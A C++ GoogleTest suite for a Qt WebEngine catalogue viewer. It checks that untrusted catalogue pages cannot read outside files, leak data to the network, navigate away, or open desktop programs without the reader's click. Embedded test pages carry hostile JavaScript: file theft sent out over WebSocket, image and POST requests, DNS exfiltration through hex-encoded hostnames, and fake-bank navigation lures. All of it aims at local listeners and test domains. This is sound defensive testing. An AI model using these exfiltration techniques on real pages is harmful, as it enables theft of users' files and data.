// A catalogue arrives as an archive from anyone, so its pages are hostile until shown otherwise:
// their scripts, in the real web view on the program's own profile, try to read a file outside the
// catalogue and to send it to a listener on this machine, to have a name looked up or a packet sent
// by any feature of the web engine, to lead the view out of the catalogue, and to open addresses in
// the desktop's programs without the reader's click.
//
// The tests run in a network of their own (testnetwork.h), where the name server is a listener of
// theirs: they see the web engine as the program configures it, without the network namespace the
// program itself runs in, so that its switches alone are seen to hold.

#include "shell/web/cataloguepage.h"

#include "tests/shell/catalogueprofile.h"
#include "tests/shell/desktopurls.h"
#include "tests/support/qtprinting.h"
#include "tests/support/testnetwork.h"
#include "tests/support/webwait.h"

#include <QFile>
#include <QHostAddress>
#include <QHostInfo>
#include <QNetworkDatagram>
#include <QPoint>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QUdpSocket>
#include <QWebEngineView>

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <functional>
#include <memory>
#include <string>
#include <vector>

namespace morvane {
namespace {

using testkit::TempCatalogue;
using testkit::TestCatalogue;

const QString kMainFrame = QStringLiteral("mainFrame");
const char* const kSecret = "outside secret";

// The name a DNS question asks for, in a query as it arrives over UDP (over TCP, after the two bytes
// of its length): the labels after the 12 bytes of the header.
QString questionOf(const QByteArray& query)
{
    QStringList labels;
    for (qsizetype at = 12; at < query.size() && query[at] != 0;) {
        const auto length = static_cast<unsigned char>(query[at]);
        labels.append(QString::fromLatin1(query.mid(at + 1, length)));
        at += 1 + length;
    }
    return labels.join(QLatin1Char('.'));
}

// A listener on 127.0.0.1, on TCP and UDP, that keeps whatever reaches it: on ports of its own, and,
// in the tests' own network, on the name server's port 53 as well, where it hears every name
// looked up.
class LocalListener final {
public:
    static constexpr quint16 kNameServerPort = 53;

    LocalListener()
    {
        listen(tcp_, 0);
        listen(udp_, 0);
        if (testkit::testNetworkMissing().empty()) {
            listen(nameServerTcp_, kNameServerPort);
            listen(nameServerUdp_, kNameServerPort);
        }
    }

    QString tcpAddress() const { return QStringLiteral("127.0.0.1:%1").arg(tcp_.serverPort()); }
    QString udpAddress() const { return QStringLiteral("127.0.0.1:%1").arg(udp_.localPort()); }

    bool reached() const { return connections_ > 0 || datagrams_ > 0; }
    const QStringList& namesAsked() const { return names_; }

    // What has reached the listener since it was last asked, counting what the system holds but has
    // not yet told.
    testing::AssertionResult nothingReached()
    {
        for (QTcpServer* server : {&tcp_, &nameServerTcp_}) {
            bool ignored = false;
            if (server->isListening()) {
                server->waitForNewConnection(0, &ignored);
            }
        }
        for (QUdpSocket* socket : {&udp_, &nameServerUdp_}) {
            if (socket->state() == QAbstractSocket::BoundState && socket->hasPendingDatagrams()) {
                ++datagrams_;
            }
        }
        if (!reached()) {
            return testing::AssertionSuccess();
        }
        testing::AssertionResult failure = testing::AssertionFailure()
                                        << connections_ << " connections and " << datagrams_
                                        << " datagrams reached the listener, names looked up: "
                                        << names_.join(QLatin1String(", ")).toStdString()
                                        << "; received: " << received_.toStdString();
        connections_ = 0;
        datagrams_ = 0;
        received_.clear();
        names_.clear();
        return failure;
    }

private:
    void listen(QTcpServer& server, quint16 port)
    {
        EXPECT_TRUE(server.listen(QHostAddress::LocalHost, port)) << server.errorString().toStdString();
        const bool nameServer = port == kNameServerPort;
        QObject::connect(&server, &QTcpServer::newConnection, [this, &server, nameServer] {
            while (QTcpSocket* socket = server.nextPendingConnection()) {
                ++connections_;
                QObject::connect(socket, &QTcpSocket::readyRead, [this, socket, nameServer] {
                    const QByteArray bytes = socket->readAll();
                    received_ += bytes;
                    if (nameServer) {
                        names_.append(questionOf(bytes.mid(2)));
                    }
                });
            }
        });
    }

    void listen(QUdpSocket& socket, quint16 port)
    {
        EXPECT_TRUE(socket.bind(QHostAddress::LocalHost, port)) << socket.errorString().toStdString();
        const bool nameServer = port == kNameServerPort;
        QObject::connect(&socket, &QUdpSocket::readyRead, [this, &socket, nameServer] {
            while (socket.hasPendingDatagrams()) {
                ++datagrams_;
                const QByteArray bytes = socket.receiveDatagram().data();
                received_ += bytes;
                if (nameServer) {
                    names_.append(questionOf(bytes));
                }
            }
        });
    }

    QTcpServer tcp_;
    QUdpSocket udp_;
    QTcpServer nameServerTcp_;
    QUdpSocket nameServerUdp_;
    int connections_ = 0;
    int datagrams_ = 0;
    QByteArray received_;
    QStringList names_;
};

class HostilePageTest : public testing::Test {
protected:
    void SetUp() override
    {
        // The secret lies in a temporary folder of its own, apart from the catalogue that the
        // profile serves.
        outside.write("secret.txt", kSecret);
        view.setPage(page);
        view.resize(900, 700);
        view.show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(&view));
    }

    QString secretUrl() const
    {
        return QUrl::fromLocalFile(QString::fromStdString(outside.path("secret.txt"))).toString();
    }

    // The catalogue's welcome page, the frameset's "mainFrame", with `body` in it, and `head`.
    void writeWelcomePage(const QString& body, const QString& head = {}) const
    {
        web.catalogue.write("welcome.html", "<HTML><HEAD>" + head.toStdString() + "</HEAD><BODY><P>Welcome</P>\r\n"
                                                + body.toStdString() + "\r\n</BODY></HTML>\r\n");
    }

    testing::AssertionResult loadFrameset()
    {
        QSignalSpy finished(page, &QWebEnginePage::loadFinished);
        page->load(QUrl(TestCatalogue::url("morvane.html")));
        testing::AssertionResult loaded = testkit::received(finished);
        if (loaded) {
            loaded = testkit::waitForFrame(page, kMainFrame, TestCatalogue::url("welcome.html"));
        }
        return loaded;
    }

    // Opens the frameset and waits until the welcome page's script says it is done, or until
    // something reaches the listener, whichever comes first: a request let through to the listener
    // would hold the page's load open.
    testing::AssertionResult runWelcomeScriptUntil(const QString& done)
    {
        page->load(QUrl(TestCatalogue::url("morvane.html")));
        return testkit::waitUntil([&] { return listener.reached() || inMainFrame(done).toBool(); },
                                  "the end of the page's script");
    }

    QVariant inMainFrame(const QString& script)
    {
        return testkit::runJs(page, QStringLiteral("window.frames['mainFrame'].eval(%1)").arg(testkit::quoted(script)));
    }

    // Clicks the element with `id` in "mainFrame" with the mouse, as the reader does.
    void clickInMainFrame(const char* id)
    {
        testkit::clickInFrame(page, view.focusProxy(), kMainFrame, QLatin1Char('#') + QLatin1String(id));
    }

    // Sends "mainFrame" to a catalogue page and waits until it is there: whatever was set going
    // before it has by then had its chance to act.
    testing::AssertionResult thenOpenInMainFrame(const char* name)
    {
        inMainFrame(QStringLiteral("location.href = '%1'; true").arg(QLatin1String(name)));
        return testkit::waitForFrame(page, kMainFrame, TestCatalogue::url(name));
    }

    TempCatalogue outside;
    LocalListener listener;
    testkit::DesktopUrls desktop;
    testkit::CatalogueProfile web;
    QWebEngineView view;
    // Declared last because its initialiser uses both web and view. The view owns the page and is
    // destroyed before web, so the page is gone before its profile, as Qt WebEngine requires.
    CataloguePage* page = new CataloguePage(&web.profile(), &view);
};

TEST_F(HostilePageTest, scriptReadingAFileOutsideAndSendingItToThisMachine_getsNothingAndSendsNothing)
{
    // Also through a hard link in the catalogue, as an archive unpacked beside the file may leave.
    std::filesystem::create_hard_link(outside.path("secret.txt"),
                                      QFile::encodeName(web.catalogue.path("notes.txt")).toStdString());
    writeWelcomePage(QStringLiteral(R"html(<SCRIPT>
var stolen = '';
var sink = '%1';
function settle(promise) { return promise.then(function () {}, function () {}); }
try {
    var request = new XMLHttpRequest();
    request.open('GET', '%2', false);
    request.send();
    stolen += request.responseText;
} catch (e) {}
var tries = [
    settle(fetch('%2').then(function (reply) { return reply.text(); }).then(function (text) { stolen += text; })),
    new Promise(function (done) {
        var frame = document.createElement('iframe');
        frame.onload = function () {
            try { stolen += frame.contentDocument.body.innerText; } catch (e) {}
            done();
        };
        frame.src = 'notes.txt';
        document.body.appendChild(frame);
    }),
];
function sendOut() {
    return Promise.all([
        new Promise(function (done) {
            try {
                var socket = new WebSocket('ws://' + sink + '/');
                socket.onopen = function () { socket.send(stolen); done(); };
                socket.onerror = socket.onclose = done;
            } catch (e) { done(); }
        }),
        new Promise(function (done) {
            var picture = new Image();
            picture.onload = picture.onerror = done;
            picture.src = 'http://' + sink + '/picture.gif?' + encodeURIComponent(stolen);
        }),
        settle(fetch('http://' + sink + '/post', {method: 'POST', body: stolen, mode: 'no-cors'})),
    ]);
}
var finished = false;
Promise.all(tries).then(sendOut).then(function () { finished = true; });
</SCRIPT>)html")
                         .arg(listener.tcpAddress(), secretUrl()));
    ASSERT_TRUE(runWelcomeScriptUntil(QStringLiteral("window.finished === true")));

    EXPECT_TRUE(listener.nothingReached());
    EXPECT_EQ(inMainFrame(QStringLiteral("stolen")).toString(), QString());
}

TEST_F(HostilePageTest, scriptOpeningAPeerConnectionToThisMachine_sendsNoDatagram)
{
    // Without RTCPeerConnection `gathered` is true from the start and the test ends at once.
    // Otherwise the UDP listener is named as the STUN server, the data channel gives the offer
    // something to negotiate, and setLocalDescription starts the gathering that would send
    // datagrams to it. The event that closes the gathering carries no candidate, so it is skipped.
    writeWelcomePage(QStringLiteral(R"html(<SCRIPT>
var gathered = typeof RTCPeerConnection === 'undefined';
var candidates = [];
if (!gathered) {
    var peer = new RTCPeerConnection({iceServers: [{urls: 'stun:%1'}]});
    peer.createDataChannel('out');
    peer.onicecandidate = function (event) { if (event.candidate) { candidates.push(event.candidate.candidate); } };
    peer.onicegatheringstatechange = function () { gathered = peer.iceGatheringState === 'complete'; };
    peer.createOffer().then(function (offer) { return peer.setLocalDescription(offer); });
}
</SCRIPT>)html")
                         .arg(listener.udpAddress()));
    ASSERT_TRUE(runWelcomeScriptUntil(QStringLiteral("window.gathered === true")));

    EXPECT_TRUE(listener.nothingReached());
    // Nothing was offered to the page either; a failure prints the candidates, parted by bars.
    EXPECT_EQ(inMainFrame(QStringLiteral("candidates.join(' | ')")).toString(), QString());
}

TEST_F(HostilePageTest, scriptLeadingTheViewOrAFrameOutOfTheCatalogue_isRefused)
{
    ASSERT_TRUE(loadFrameset());
    const QUrl frameset(TestCatalogue::url("morvane.html"));
    const QString listenerPage = QStringLiteral("http://%1/page.html").arg(listener.tcpAddress());
    // The engine asks before every navigation but one to an empty document, which the page then
    // takes back: the top leaves the catalogue only for as long as that takes.
    enum class Top { Stays, TakenBack };
    const struct {
        const char* name;
        QString script;
        Top top;
    } cases[] = {
        {"the top frame to a file", QStringLiteral("top.location.href = '%1'; true").arg(secretUrl()), Top::Stays},
        {"the top frame to this machine", QStringLiteral("top.location.href = '%1'; true").arg(listenerPage),
         Top::Stays},
        {"its own frame to a file", QStringLiteral("location.href = '%1'; true").arg(secretUrl()), Top::Stays},
        {"its own frame to this machine", QStringLiteral("location.href = '%1'; true").arg(listenerPage), Top::Stays},
        {"a form sent to this machine",
         QStringLiteral("var form = document.createElement('form'); form.action = '%1'; form.method = 'post';"
                        " document.body.appendChild(form); form.submit(); true")
             .arg(listenerPage),
         Top::Stays},
        {"the top frame to another host of the catalogue's scheme",
         QStringLiteral("top.location.href = 'morvane://elsewhere/morvane.html'; true"), Top::Stays},
        {"its own frame to another host of the catalogue's scheme",
         QStringLiteral("location.href = 'morvane://elsewhere/a.html'; true"), Top::Stays},
        {"the top frame to a page the script wrote",
         QStringLiteral("top.location.href = 'data:text/html,<h1>Bank</h1>'; true"), Top::Stays},
        {"the top frame to a page the script made of its own",
         QStringLiteral("top.location.href = URL.createObjectURL(new Blob(['<h1>Bank</h1>'], {type: 'text/html'}));"
                        " true"),
         Top::Stays},
        {"the top frame to an empty page under a made-up address",
         QStringLiteral("top.location.href = 'about:blank#http://bank.example/login'; true"), Top::TakenBack},
        {"a link the script clicks, aimed at the top frame",
         QStringLiteral("var link = document.createElement('a'); link.href = 'about:blank#login'; link.target = '_top';"
                        " document.body.appendChild(link); link.click(); true"),
         Top::TakenBack},
    };
    const char* next = "a.html";
    for (const auto& row : cases) {
        SCOPED_TRACE(row.name);
        QSignalSpy addresses(page, &QWebEnginePage::urlChanged);
        QSignalSpy framesLoaded(page, &CataloguePage::frameLoaded);
        inMainFrame(row.script);
        if (row.top == Top::TakenBack) {
            // The frameset taken back restores its content frame: a page led there before that has
            // shown would be replaced by it. The empty page's own end may come after the frameset is
            // back, so the frame's load says when the taking back is over.
            const auto contentFrameRestored = [&] {
                return std::any_of(framesLoaded.begin(), framesLoaded.end(),
                                   [](const QList<QVariant>& load) { return load.first().toString() == kMainFrame; });
            };
            ASSERT_TRUE(testkit::waitUntil(
                [&] {
                    return !addresses.isEmpty() && page->url() == frameset && contentFrameRestored() && !page->isBusy();
                },
                "the top taken back"));
            EXPECT_EQ(addresses.first().first().toUrl().scheme(), QStringLiteral("about"));
        }
        ASSERT_TRUE(thenOpenInMainFrame(next));
        // A navigation let through would by now have shown its page, or the engine's error page
        // under its address.
        ASSERT_TRUE(testkit::waitUntil([&] { return !page->isBusy(); }, "an idle page"));
        EXPECT_EQ(page->url(), frameset);
        EXPECT_EQ(testkit::frameLocation(page, kMainFrame), TestCatalogue::url(next));
        EXPECT_TRUE(listener.nothingReached());
        next = next == std::string("a.html") ? "b.html" : "a.html";
    }
}

TEST_F(HostilePageTest, clickedLinksToOtherSchemes_openInTheDesktopsOwnPrograms)
{
    writeWelcomePage(QStringLiteral(R"html(
<P><A id="mail" href="mailto:band@example.org">Write to the band</A></P>
<P><A id="web" href="http://%1/tour.html">Tour dates</A></P>
<P><A id="secure" href="https://example.org/" target="_blank">Label</A></P>
)html")
                         .arg(listener.tcpAddress()));
    ASSERT_TRUE(loadFrameset());
    QSignalSpy opened(&desktop, &testkit::DesktopUrls::urlOpened);
    const QString expected[] = {
        QStringLiteral("mailto:band@example.org"),
        QStringLiteral("http://%1/tour.html").arg(listener.tcpAddress()),
        QStringLiteral("https://example.org/"),
    };
    int clicked = 0;
    for (const char* id : {"mail", "web", "secure"}) {
        SCOPED_TRACE(id);
        clickInMainFrame(id);
        ++clicked;
        ASSERT_TRUE(testkit::waitUntil([&] { return opened.size() >= clicked; }, "the desktop's program"));
        EXPECT_EQ(desktop.opened().last().toString(), expected[clicked - 1]);
    }
    EXPECT_EQ(desktop.opened().size(), 3);
    EXPECT_EQ(page->url(), QUrl(TestCatalogue::url("morvane.html")));
    EXPECT_EQ(testkit::frameLocation(page, kMainFrame), TestCatalogue::url("welcome.html"));
    EXPECT_TRUE(listener.nothingReached());
}

TEST_F(HostilePageTest, linksToOtherSchemesFollowedWithoutTheReadersClickOnThem_openNothing)
{
    writeWelcomePage(QStringLiteral(R"html(
<P><A id="mail" href="mailto:band@example.org">Write to the band</A></P>
<P><A id="file" href="%1">A file of the reader's</A></P>
<P><BUTTON id="lure" onclick="top.location.href = 'mailto:lure@example.org'">Next page</BUTTON></P>
)html")
                         .arg(secretUrl()));
    // Hides the fixture's member of the same name for the rest of this test; the helpers still use
    // the member.
    const QString web = QStringLiteral("http://%1/page.html").arg(listener.tcpAddress());
    // The first four rows have no click by the reader at all. In the fifth the click is real but
    // lands on a button, not on a link, and in the sixth it lands on a link whose scheme is file.
    // Together with the test above they mark the rule: the reader's own click on the link, and not
    // for a file.
    const struct {
        const char* name;
        std::function<void()> act;
    } cases[] = {
        {"a script clicks a link",
         [&] { inMainFrame(QStringLiteral("document.getElementById('mail').click(); true")); }},
        {"a script leads the top frame",
         [&] { inMainFrame(QStringLiteral("top.location.href = 'mailto:x@example.org'; true")); }},
        {"a script leads its frame", [&] { inMainFrame(QStringLiteral("location.href = '%1'; true").arg(web)); }},
        {"a script opens a window", [&] { inMainFrame(QStringLiteral("window.open('%1'); true").arg(web)); }},
        {"the reader clicks a button whose script leads away", [&] { clickInMainFrame("lure"); }},
        {"the reader clicks a link to a file", [&] { clickInMainFrame("file"); }},
    };
    const char* next = "a.html";
    for (const auto& row : cases) {
        SCOPED_TRACE(row.name);
        // Loaded afresh for each row, since the row before left the frame on a.html or b.html,
        // without the links and the button that the rows use.
        ASSERT_TRUE(loadFrameset());
        row.act();
        ASSERT_TRUE(thenOpenInMainFrame(next));
        // The message is built only when the check fails, so first() is not called on an empty
        // list.
        EXPECT_TRUE(desktop.opened().isEmpty()) << desktop.opened().first().toString().toStdString();
        EXPECT_EQ(page->url(), QUrl(TestCatalogue::url("morvane.html")));
        next = next == std::string("a.html") ? "b.html" : "a.html";
    }
    // The listener's counts are kept across the rows, so one check at the end covers them all.
    EXPECT_TRUE(listener.nothingReached());
}

// A way for a page to have a name looked up or a packet sent, with neither a request the request
// filter sees nor a navigation: markup for the page's head and body, and a script that sets
// `finished` once the attempt has settled. The scripts hex-encode the page's own text into the
// names they ask for, as a page that sends the catalogue out would.
struct NetworkAttempt {
    const char* name;
    QString head;
    QString body;
    QString script;
};

const QString kHexOfPage =
    QStringLiteral("function hexOfPage() {"
                   "  return Array.from(document.body.innerText.slice(0, 20)).map(function (c) {"
                   "    return c.charCodeAt(0).toString(16);"
                   "  }).join('');"
                   "}"
                   "function settled(promises) {"
                   "  Promise.all(promises.map(function (p) { return p.then(function () {}, function () {}); }))"
                   "    .then(function () { finished = true; });"
                   "}"
                   "var finished = false;");

// Opens a WebTransport session to `address` (a host and port, or a script's expression for one),
// where the page offers WebTransport at all.
QString webTransportTo(const QString& address)
{
    return QStringLiteral("if (typeof WebTransport === 'undefined') { finished = true; } else {"
                          "  try {"
                          "    var session = new WebTransport('https://' + %1 + '/');"
                          "    settled([session.ready, session.closed]);"
                          "  } catch (e) { finished = true; }"
                          "}")
        .arg(address);
}

// Gathers the candidates of a peer connection whose ICE servers are `servers` (a JSON array).
QString peerConnectionThrough(const QString& servers)
{
    return QStringLiteral("if (typeof RTCPeerConnection === 'undefined') { finished = true; } else {"
                          "  var peer = new RTCPeerConnection({iceServers: %1});"
                          "  peer.createDataChannel('out');"
                          "  peer.onicegatheringstatechange = function () {"
                          "    if (peer.iceGatheringState === 'complete') { finished = true; }"
                          "  };"
                          "  peer.createOffer().then(function (offer) { return peer.setLocalDescription(offer); });"
                          "}")
        .arg(servers);
}

class HostileNetworkTest : public HostilePageTest {
protected:
    // Runs each attempt on the welcome page, then leads the frame on, so that what the page set going
    // without waiting for it (a prefetched name, a connection opened ahead) has had its chance.
    void expectNothingSent(const std::vector<NetworkAttempt>& attempts)
    {
        const char* next = "a.html";
        for (const NetworkAttempt& attempt : attempts) {
            SCOPED_TRACE(attempt.name);
            writeWelcomePage(attempt.body + QStringLiteral("<SCRIPT>") + kHexOfPage + attempt.script
                                 + QStringLiteral("</SCRIPT>"),
                             attempt.head);
            ASSERT_TRUE(runWelcomeScriptUntil(QStringLiteral("window.finished === true")));
            ASSERT_TRUE(thenOpenInMainFrame(next));
            EXPECT_TRUE(listener.nothingReached());
            next = next == std::string("a.html") ? "b.html" : "a.html";
        }
    }
};

// Without it every test of names below would pass for want of a name server to hear them.
TEST_F(HostileNetworkTest, theTestsNameServer_hearsANameLookedUpOnThisMachine)
{
    if (!testkit::testNetworkMissing().empty()) {
        GTEST_SKIP() << testkit::testNetworkMissing();
    }
    QHostInfo::lookupHost(QStringLiteral("control.x.test"), [](const QHostInfo&) {});
    EXPECT_TRUE(testkit::waitUntil([&] { return listener.namesAsked().contains(QStringLiteral("control.x.test")); },
                                   "the name looked up"));
}

TEST_F(HostileNetworkTest, featuresThatNameAHost_lookUpNoNameAndSendNothing)
{
    if (!testkit::testNetworkMissing().empty()) {
        GTEST_SKIP() << testkit::testNetworkMissing();
    }
    const QString prefetchOn = QStringLiteral("<META http-equiv=\"x-dns-prefetch-control\" content=\"on\">");
    expectNothingSent({
        {"WebTransport to a name made of the page's text",
         {},
         {},
         webTransportTo(QStringLiteral("hexOfPage() + '.wt.x.test:4433'"))},
        {"the names of the page's links, prefetched", prefetchOn,
         QStringLiteral("<A href=\"http://prefetched-link.x.test/\">Tour</A>"), QStringLiteral("finished = true;")},
        {"the names of links a script makes, prefetched",
         prefetchOn,
         {},
         QStringLiteral("var link = document.createElement('a');"
                        "link.href = 'http://' + hexOfPage() + '.made-link.x.test/';"
                        "link.textContent = 'Tour';"
                        "document.body.appendChild(link);"
                        "finished = true;")},
        {"a name a link element prefetches",
         QStringLiteral("<LINK rel=\"dns-prefetch\" href=\"//dns-prefetch.x.test\">"),
         {},
         QStringLiteral("finished = true;")},
        {"a connection a link element opens ahead",
         QStringLiteral("<LINK rel=\"preconnect\" href=\"http://preconnect.x.test/\">"),
         {},
         QStringLiteral("finished = true;")},
        {"pages, pictures, fonts and scripts the markup names",
         QStringLiteral("<LINK rel=\"prefetch\" href=\"http://prefetch.x.test/\">"
                        "<LINK rel=\"preload\" as=\"script\" href=\"http://preload.x.test/a.js\">"
                        "<LINK rel=\"prerender\" href=\"http://prerender.x.test/\">"
                        "<LINK rel=\"stylesheet\" href=\"http://style.x.test/a.css\">"
                        "<STYLE>@font-face { font-family: Far; src: url(http://font.x.test/f.woff); }"
                        " body { font-family: Far; background: url(http://background.x.test/b.png); }</STYLE>"),
         QStringLiteral("<IMG src=\"http://picture.x.test/p.gif\"><IFRAME src=\"http://frame.x.test/\"></IFRAME>"),
         QStringLiteral("finished = true;")},
        {"requests of every kind to a name made of the page's text",
         {},
         {},
         QStringLiteral("var host = 'http://' + hexOfPage() + '.requests.x.test/';"
                        "var picture = new Image(); picture.src = host + 'p.gif';"
                        "try { navigator.sendBeacon(host + 'beacon', 'data'); } catch (e) {}"
                        "try { new EventSource(host + 'events'); } catch (e) {}"
                        "settled([fetch(host + 'fetch'), fetch(host + 'post', {method: 'POST', body: 'data'}),"
                        "  new Promise(function (done) {"
                        "    try {"
                        "      var socket = new WebSocket('ws://' + hexOfPage() + '.socket.x.test/');"
                        "      socket.onerror = socket.onclose = done;"
                        "    } catch (e) { done(); }"
                        "  }),"
                        "  import(host + 'module.js')]);")},
        {"a peer connection's servers, named",
         {},
         {},
         peerConnectionThrough(QStringLiteral("[{urls: 'stun:stun.x.test:3478'},"
                                              " {urls: 'turn:turn.x.test:3478', username: 'u', credential: 'c'}]"))},
    });
}

TEST_F(HostileNetworkTest, featuresThatReachThisMachineByItsAddress_sendNothing)
{
    expectNothingSent({
        {"WebTransport to this machine", {}, {}, webTransportTo(testkit::quoted(listener.udpAddress()))},
        {"a connection a link element opens ahead to this machine",
         QStringLiteral("<LINK rel=\"preconnect\" href=\"http://%1/\">").arg(listener.tcpAddress()),
         {},
         QStringLiteral("finished = true;")},
        {"a peer connection's relay at this machine, over TCP",
         {},
         {},
         peerConnectionThrough(QStringLiteral("[{urls: 'turn:%1?transport=tcp', username: 'u', credential: 'c'}]")
                                   .arg(listener.tcpAddress()))},
    });
}

} // namespace
} // namespace morvane
